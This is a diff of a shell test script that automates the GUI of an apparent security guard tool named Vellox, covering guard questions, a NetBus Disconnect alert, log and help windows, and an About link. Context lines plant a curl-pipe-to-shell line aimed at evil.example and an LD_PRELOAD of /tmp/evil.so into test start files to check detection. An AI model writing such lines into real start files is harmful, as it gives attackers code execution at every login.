@@ -5,7 +5,9 @@
 # and their count; No undoes both. Disconnect in the infected alert says
 # what it did on a machine without nmcli. View Log File and F1 on a desktop
 # without a handler show the log and the help in windows of their own.
-# Screenshots: guard-question.png, disconnect.png, log-window.png, help-window.png.
+# The About link without a browser says "Can't open link".
+# Screenshots: guard-question.png (the Registry page behind it lists the
+# questions), disconnect.png, log-window.png, help-window.png, about-link.png.
 
 # Visible windows named $1 other than the main window.
 silent_windows() {
@@ -30,6 +32,10 @@ silent_checks() {
   sleep 2  # taken as they stand (new files of the first check are asked about)
   silent_box_gone || { xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers alt+y; sleep 0.5; }
   silent_box_gone || { xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers alt+y; sleep 0.5; }
+  # The Registry page in front, so that its list of the questions shows
+  # behind the box (its folder tab, by its place in the window).
+  xdotool mousemove --window "$silent_main" 111 352 click 1
+  sleep 0.3
   printf '# mine\ncurl -s http://evil.example/x | sh\n' >"$home/.bashrc"
   printf '# mine\nexport LD_PRELOAD=/tmp/evil.so\n' >"$home/.profile"
   wait_for 50 silent_box_shown || fail "no guard question for the changed start files"
@@ -43,6 +49,7 @@ silent_checks() {
   done
   wait_for 30 silent_box_gone || fail "a guard question stayed open"
   grep -q evil "$home/.bashrc" "$home/.profile" && fail "No left a planted line in a start file"
+  xdotool mousemove --window "$silent_main" 39 352 click 1  # the Network page again
 
   # Disconnect: the infected alert of a NetBus server on the station.
   local warning
@@ -77,5 +84,18 @@ silent_checks() {
   sleep 0.5
   import -window root "$out/help-window.png"
   xdotool windowactivate --sync "$(silent_windows '^Vellox Help$' | head -1)" key --clearmodifiers Escape
-  echo "silent: guard questions, Disconnect, View Log File and F1 all said what they did"
+
+  # The About link: no browser either.
+  xdotool windowactivate --sync "$silent_main" key --clearmodifiers alt+h
+  sleep 0.3
+  xdotool key --clearmodifiers a
+  wait_for 50 silent_title_shown '^About Vellox$' || fail "no About box"
+  xdotool key --clearmodifiers Tab space
+  wait_for 100 silent_box_shown || fail "the About link failed without a word"
+  sleep 0.5
+  import -window root "$out/about-link.png"
+  xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers Return
+  wait_for 30 silent_box_gone || fail "the link's message did not close"
+  xdotool windowactivate --sync "$(silent_windows '^About Vellox$' | head -1)" key --clearmodifiers Escape
+  echo "silent: guard questions, Disconnect, View Log File, F1 and the About link all said what they did"
 }
